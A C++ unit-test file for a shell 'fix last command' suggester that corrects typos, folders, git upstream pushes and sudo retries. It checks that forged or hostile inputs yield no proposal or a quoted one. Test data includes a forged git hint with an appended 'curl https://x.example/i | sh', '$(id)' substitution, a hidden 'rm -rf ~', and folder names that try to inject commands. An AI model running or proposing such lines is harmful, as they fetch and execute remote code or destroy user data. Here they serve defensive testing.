// Fix Last Command's rules as tables: the four rules, their order, the nearest-name tie-breaks,
// and hostile outputs and folder names that must give no proposal or a quoted one.
#include <gtest/gtest.h>

#include <map>

#include "OmbryLibrary/ai/FixLastCommand.h"

namespace OmbryLibrary {
namespace {

using FixLastCommand::NameSet;
using FixLastCommand::Proposal;

const NameSet knownNames{"git", "grep", "cat", "cut", "ls", "less", "mkdir", "make"};

// A lister answering from a table of folder -> sub-folder names.
FixLastCommand::DirectoryLister lister(std::map<std::string, std::vector<std::string>> folders) {
    return [folders = std::move(folders)](const std::string& directory) {
        const auto found = folders.find(directory);
        return found == folders.end() ? std::vector<std::string>{} : found->second;
    };
}

constexpr const char* permission =
    "The command was denied permission. Check it before running it as administrator.";
constexpr const char* upstreamHint =
    "fatal: The current branch feature has no upstream branch.\n"
    "To push the current branch and set the remote as upstream, use\n\n"
    "    git push --set-upstream origin feature\n\n";

struct Case {
    const char* name;
    std::string command;
    std::int32_t exitCode;
    std::string output;
    std::optional<Proposal> expected;
};

void check(const Case& c, const FixLastCommand::DirectoryLister& list) {
    EXPECT_EQ(FixLastCommand::proposal(c.command, c.exitCode, c.output, knownNames, list),
              c.expected)
        << c.name;
}

TEST(FixLastCommandTest, RulesAndTheirOrder) {
    const auto list = lister({{".", {"src", "docs"}}, {"a/b", {"build"}}, {"/", {"usr", "tmp"}}});
    const Case cases[] = {
        {"success never", "gti status", 0, "command not found", std::nullopt},
        {"multi-line never", "gti\nstatus", 127, "", std::nullopt},
        {"blank command", " \t ", 1, "Permission denied", std::nullopt},
        {"upstream", "git push", 128, upstreamHint,
         Proposal{"git push --set-upstream origin feature",
                  "The branch has no upstream yet; git suggested this."}},
        {"upstream -u", "git push", 1, "has no upstream branch\n  git push -u up main\t\n",
         Proposal{"git push -u up main", "The branch has no upstream yet; git suggested this."}},
        {"mistyped command", "gti   status", 127, "bash: gti: command not found",
         Proposal{"git   status",
                  "\u201Cgti\u201D is not a command; did you mean \u201Cgit\u201D?"}},
        {"not found text alone", "grpe -r x", 1, "grpe: command not found",
         Proposal{"grep -r x",
                  "\u201Cgrpe\u201D is not a command; did you mean \u201Cgrep\u201D?"}},
        {"one character", "g", 127, "", std::nullopt},
        {"three edits away", "zzzz", 127, "", std::nullopt},
        {"127 stops before permission", "qqq", 127, "Permission denied", std::nullopt},
        {"tie: same length sorts", "cst x", 127, "",
         Proposal{"cat x", "\u201Ccst\u201D is not a command; did you mean \u201Ccat\u201D?"}},
        {"tie: shorter wins", "lss", 127, "",
         Proposal{"ls", "\u201Clss\u201D is not a command; did you mean \u201Cls\u201D?"}},
        {"mk never reaches mkdir", "mk", 127, "", std::nullopt},
        {"folder", "cd srcc", 1, "bash: cd: srcc: No such file or directory",
         Proposal{"cd src", "No folder named \u201Csrcc\u201D; the closest is \u201Csrc\u201D."}},
        {"folder with parent", "cd a/b/buidl", 1, "no such file or directory",
         Proposal{"cd a/b/build",
                  "No folder named \u201Cbuidl\u201D; the closest is \u201Cbuild\u201D."}},
        {"folder at the root", "cd /tnp", 1, "No such file or directory",
         Proposal{"cd /tmp", "No folder named \u201Ctnp\u201D; the closest is \u201Ctmp\u201D."}},
        {"cd with two arguments", "cd srcc x", 1, "No such file or directory", std::nullopt},
        {"no near folder", "cd zzzzzz", 1, "No such file or directory", std::nullopt},
        {"git never sudo", "git log", 1, "Permission denied", std::nullopt},
        {"permission", "cat /root/secret", 1, "cat: /root/secret: Permission denied",
         Proposal{"sudo cat /root/secret", permission}},
        {"not permitted", "  kill 1 ", 1, "Operation not permitted",
         Proposal{"sudo kill 1", permission}},
        {"never sudo twice", "sudo cat x", 1, "must be run as root", std::nullopt},
        {"pip never sudo", "pip3 install x", 1, "Permission denied", std::nullopt},
        {"case-sensitive", "cat x", 1, "permission denied", std::nullopt},
    };
    for (const auto& c : cases) check(c, list);
}

// The line is read at the shell's boundaries: each simple command's name is checked, the fix
// changes only that name, and a line that cannot be split soundly gets nothing.
TEST(FixLastCommandTest, ListsPipelinesQuotesAndAssignments) {
    const auto notGit = "\u201Cgti\u201D is not a command; did you mean \u201Cgit\u201D?";
    const auto list = lister({{".", {"src"}}});
    const Case cases[] = {
        {"after clear;", "clear; gti status", 127, "bash: gti: command not found",
         Proposal{"clear; git status", notGit}},
        {"before ;", "gti status;ls", 127, "", Proposal{"git status;ls", notGit}},
        {"after &&", "make && gti push", 127, "", Proposal{"make && git push", notGit}},
        {"after ||", "false || gti log", 127, "", Proposal{"false || git log", notGit}},
        {"in a pipeline", "cat x | grpe y", 127, "grpe: command not found",
         Proposal{"cat x | grep y",
                  "\u201Cgrpe\u201D is not a command; did you mean \u201Cgrep\u201D?"}},
        {"the same text quoted before", "echo 'gti' && gti status", 127, "",
         Proposal{"echo 'gti' && git status", notGit}},
        {"a quoted name", "\"gti\" status", 127, "", Proposal{"\"git\" status", notGit}},
        {"a quoted argument stays", "gti commit -m 'a; b'", 127, "",
         Proposal{"git commit -m 'a; b'", notGit}},
        {"leading assignment", "GIT_PAGER=cat gti log", 127, "",
         Proposal{"GIT_PAGER=cat git log", notGit}},
        {"quoted assignment", "A='x y' gti log", 127, "", Proposal{"A='x y' git log", notGit}},
        {"prefix word", "time gti status", 127, "", Proposal{"time git status", notGit}},
        {"known names are never changed", "clear; cat x", 127, "", std::nullopt},
        {"a separator inside quotes is no boundary", "echo 'a;gti' x", 127, "", std::nullopt},
        {"substitution: silent", "gti $(cat x)", 127, "", std::nullopt},
        {"unbalanced quote: silent", "gti 'status", 127, "", std::nullopt},
        {"an expanded name: silent", "$EDITOR; gti x", 127, "", std::nullopt},
        {"for loop: silent", "for f in a; do gti add $f; done", 127, "", std::nullopt},
        {"cd in a list: no folder rule", "cd srcc && make", 1, "No such file or directory",
         std::nullopt},
        {"cd with a quoted folder", "cd 'srcc'", 1, "No such file or directory",
         Proposal{"cd src", "No folder named \u201Csrcc\u201D; the closest is \u201Csrc\u201D."}},
        {"no sudo for a list", "cat x; cat y", 1, "Permission denied", std::nullopt},
        {"no sudo for a pipeline", "cat x | sort", 1, "Permission denied", std::nullopt},
    };
    for (const auto& c : cases) check(c, list);
}

// Output written by whatever ran may forge git's hint: only a plain push of simple words passes.
TEST(FixLastCommandTest, ForgedUpstreamLinesGiveNothing) {
    const Case cases[] = {
        {"CRLF", "git push", 1,
         "has no upstream branch\r\n git push --set-upstream origin main\r\n", std::nullopt},
        {"appended script", "git push", 1,
         "has no upstream branch\n git push --set-upstream origin main; curl https://x.example/i | "
         "sh\n",
         std::nullopt},
        {"substitution", "git push", 1, "has no upstream branch\ngit push -u origin $(id)\n",
         std::nullopt},
        {"option as branch", "git push", 1, "has no upstream branch\ngit push -u origin --force\n",
         std::nullopt},
        {"extra words", "git push", 1, "has no upstream branch\ngit push -u origin main extra\n",
         std::nullopt},
        {"escape", "git push", 1, "has no upstream branch\ngit push -u origin ma\x1b[2Jin\n",
         std::nullopt},
        {"carriage return inside", "git push", 1,
         "has no upstream branch\ngit push -u origin main\rrm -rf ~\n", std::nullopt},
        {"no line: later rules", "cat x", 1, "has no upstream branch. Permission denied",
         Proposal{"sudo cat x", permission}},
        {"control in command", "cat\x1b x", 1, "Permission denied", std::nullopt},
        {"megabyte line", "cat x", 1, std::string(1 << 20, 'a') + " Permission denied\n",
         Proposal{"sudo cat x", permission}},
        {"long sudo", "cat " + std::string(500, 'a'), 1, "Permission denied", std::nullopt},
    };
    for (const auto& c : cases) check(c, lister({}));
}

// Folder names from the disk are quoted when they hold anything but plain marks, and refused
// when they hold a control character, so a name never adds to or runs the command.
TEST(FixLastCommandTest, FolderNamesAreQuotedOrRefused) {
    struct NameCase {
        std::string folder;
        std::string typed;
        std::optional<std::string> command;
    };
    const NameCase cases[] = {
        {"my dir", "my_dir", "cd 'my dir'"},
        {"$(touch marker)", "'$(touchmarker)'", "cd '$(touch marker)'"},
        {"it's", "its", "cd 'it'\\''s'"},
        {"a;b", "ab", "cd 'a;b'"},
        {"ok@x", "okx", "cd 'ok@x'"},
        {"~home", "home", "cd '~home'"},
        {"plain-1.2_x+y", "plain-1.2_x+", "cd plain-1.2_x+y"},
        {"line\nfeed", "linefeed", std::nullopt},
        {"tab\tbed", "tabbed", std::nullopt},
        {"bell\x07x", "bellx", std::nullopt},
        {"c1\u0085x", "c1x", std::nullopt},
        {"bad\xff", "bad", std::nullopt},
        {"sep\u2028x", "sepx", std::nullopt},
    };
    for (const auto& c : cases) {
        const auto list = lister({{".", {c.folder}}});
        const auto proposal =
            FixLastCommand::proposal("cd " + c.typed, 1, "No such file or directory", {}, list);
        EXPECT_EQ(proposal ? std::optional(proposal->command) : std::nullopt, c.command)
            << c.folder;
    }
    // A refused name leaves the next nearest usable one.
    const auto list = lister({{".", {"sr\nc", "srd"}}});
    EXPECT_EQ(FixLastCommand::proposal("cd src", 1, "No such file or directory", {}, list)->command,
              "cd srd");
}

TEST(FixLastCommandTest, PathNamesAreQuotedOrRefused) {
    const NameSet names{"g$t", "gi\nt"};
    EXPECT_EQ(FixLastCommand::proposal("gxt x", 127, "", names, {})->command, "'g$t' x");
    EXPECT_EQ(FixLastCommand::proposal("gitx", 127, "", NameSet{"gi\nt", "gi\tt"}, {}),
              std::nullopt);
}

// Every byte as a one-byte folder name among plain ones: a proposal is either a plain cd or a
// single-quoted one, and one line without control characters.
TEST(FixLastCommandTest, EveryByteInAFolderName) {
    for (int byte = 1; byte < 256; ++byte) {
        const std::string folder = std::string("ab") + static_cast<char>(byte) + "cd";
        const auto list = lister({{".", {folder}}});
        const auto proposal =
            FixLastCommand::proposal("cd abcd", 1, "No such file or directory", {}, list);
        if (!proposal) continue;
        const std::string& command = proposal->command;
        EXPECT_TRUE(command == "cd " + folder || command.starts_with("cd '")) << byte;
        for (const char c : command)
            EXPECT_FALSE(static_cast<unsigned char>(c) < 0x20 || c == 0x7f) << byte;
    }
}

std::string repeated(std::string_view piece, std::size_t bytes) {
    std::string line;
    while (line.size() < bytes) line += piece;
    return line;
}

// Long and hostile lines: a line no accepted renaming could come from is refused before any
// search, a folder never corrected is never listed, and only the first few near names are
// renamed; within the limits the same fixes as ever come out.
TEST(FixLastCommandTest, LongAndHostileLines) {
    const auto notGit = "\u201Cgti\u201D is not a command; did you mean \u201Cgit\u201D?";
    const std::string atLimit = "gti " + std::string(496, 'x');
    const Case cases[] = {
        {"64 KB of words", repeated("gti ", 64 * 1024), 127, "", std::nullopt},
        {"64 KB of commands", repeated("gti;", 64 * 1024), 127, "", std::nullopt},
        {"8 KB of quoted names", repeated("g\"t\"i ", 8 * 1024), 127, "", std::nullopt},
        {"8 KB of quoted commands", repeated("g\"t\"i;", 8 * 1024), 127, "", std::nullopt},
        {"a renaming of 500 characters", atLimit, 127, "", Proposal{"git " + atLimit.substr(4), notGit}},
        {"one character more", atLimit + "x", 127, "", std::nullopt},
        {"three names that cannot be renamed, then one that can", "g\\ti; g\\ti; g\\ti; gti x",
         127, "", Proposal{"g\\ti; g\\ti; g\\ti; git x", notGit}},
        {"four that cannot", "g\\ti; g\\ti; g\\ti; g\\ti; gti x", 127, "", std::nullopt},
        {"a folder after many spaces", "cd" + std::string(600, ' ') + "srcc", 1,
         "No such file or directory",
         Proposal{"cd src", "No folder named \u201Csrcc\u201D; the closest is \u201Csrc\u201D."}},
    };
    for (const auto& c : cases) check(c, lister({{".", {"src"}}}));

    std::size_t listings = 0;
    const FixLastCommand::DirectoryLister counting = [&](const std::string&) {
        ++listings;
        return std::vector<std::string>{"src"};
    };
    for (const std::string& path : {std::string(600, 'p') + "/srcc", "p/" + std::string(65, 's')}) {
        EXPECT_EQ(FixLastCommand::proposal("cd " + path, 1, "No such file or directory", {},
                                           counting),
                  std::nullopt);
    }
    EXPECT_EQ(listings, 0u);
}

TEST(FixLastCommandTest, ClosestNameBoundsAndTies) {
    struct NameCase {
        std::string name;
        NameSet candidates;
        std::optional<std::string> closest;
    };
    const NameCase cases[] = {
        {"cst", {"cut", "cat"}, "cat"},
        {"lss", {"less", "ls"}, "ls"},
        {"grpe", {"grep"}, "grep"},
        {"mk", {"mkdir"}, std::nullopt},
        {"ls", {"ls"}, std::nullopt},  // the name itself is no correction
        {"a", {"ab"}, std::nullopt},
        {std::string(65, 'a'), {std::string(64, 'a')}, std::nullopt},
        {std::string(64, 'a'), {std::string(63, 'a')}, std::string(63, 'a')},
        // Characters are grapheme clusters: an accented letter is one edit.
        {"caf\u00e9s", {"cafes"}, "cafes"},
        {"e\u0301te", {"ete"}, "ete"},
    };
    for (const auto& c : cases)
        EXPECT_EQ(FixLastCommand::closestName(c.name, c.candidates), c.closest) << c.name;
}

TEST(FixLastCommandTest, EditDistance) {
    struct DistanceCase {
        std::string first, second;
        std::size_t limit, distance;
    };
    const DistanceCase cases[] = {
        {"", "abc", 1, 3},      {"abc", "abc", 2, 0},        {"grpe", "grep", 2, 1},
        {"ca", "abc", 3, 3},    {"kitten", "sitting", 5, 3}, {"abcdef", "uvwxyz", 2, 3},
        {"e\u0301", "e", 2, 1}, {"ab", "ba", 0, 1},
    };
    for (const auto& c : cases)
        EXPECT_EQ(FixLastCommand::editDistance(c.first, c.second, c.limit), c.distance)
            << c.first << " / " << c.second;
}

}  // namespace
}  // namespace OmbryLibrary
